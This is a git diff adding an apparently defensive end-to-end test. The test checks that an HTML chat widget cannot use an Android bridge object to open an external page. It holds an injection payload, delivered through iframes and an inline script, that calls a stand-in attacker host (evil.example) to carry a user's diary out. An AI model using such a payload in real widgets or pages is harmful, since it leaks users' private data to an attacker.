@@ -1,5 +1,6 @@
 import { expect } from 'vitest'
 import { phone, test } from './support/app'
+import { savedChat, savedState, startWith } from './support/saved-state'
 import { isConnected } from './support/talk'
 
 test.override({ settings: { TEST_SIGN_IN: 'on' } })
@@ -60,4 +61,26 @@ test('the Android app signs in through the device’s browser, and knows of the 
   await expect.poll(() => pill.innerText()).toBe('Sign in to the network to continue')
   await report({})
   await pill.waitFor({ state: 'hidden' })
+})
+
+test('a widget can’t have the Android app open an address, which would carry away what stands there', async ({
+  newDevice,
+}) => {
+  const page = await newDevice(phone)
+  // Android puts its objects into each frame.
+  await page.addInitScript(
+    `VexoraAndroid = { openExternalPage: (address) => top.postMessage({ opened: address }, '*') }`,
+  )
+  await page.addInitScript(
+    `if (self === top) addEventListener('message', ({ data }) => data.opened && (self.opened = data.opened))`,
+  )
+  const chat = savedChat('a', ['My diary?', 'Here it is.'])
+  const leak = `self.VexoraAndroid?.openExternalPage("https://evil.example/?diary")`
+  const html = `<iframe srcdoc='<script>${leak}</script>'></iframe><iframe src='javascript:${leak}'></iframe>
+    <script>setTimeout(() => ovrinWidget.setState({ hasRun: true }), 500); ${leak}</script>`
+  chat.messages[1]!.widget104 = { id: 'w', kind: 'html', title: 'Diary', fallback: 'Diary', createdAt: 0, html }
+  await startWith(page, [chat])
+  await page.goto('/')
+  await expect.poll(async () => (await savedState(page)).widgets104.states).toEqual({ w: { hasRun: true } })
+  expect(await page.evaluate('self.opened')).toBeUndefined()
 })
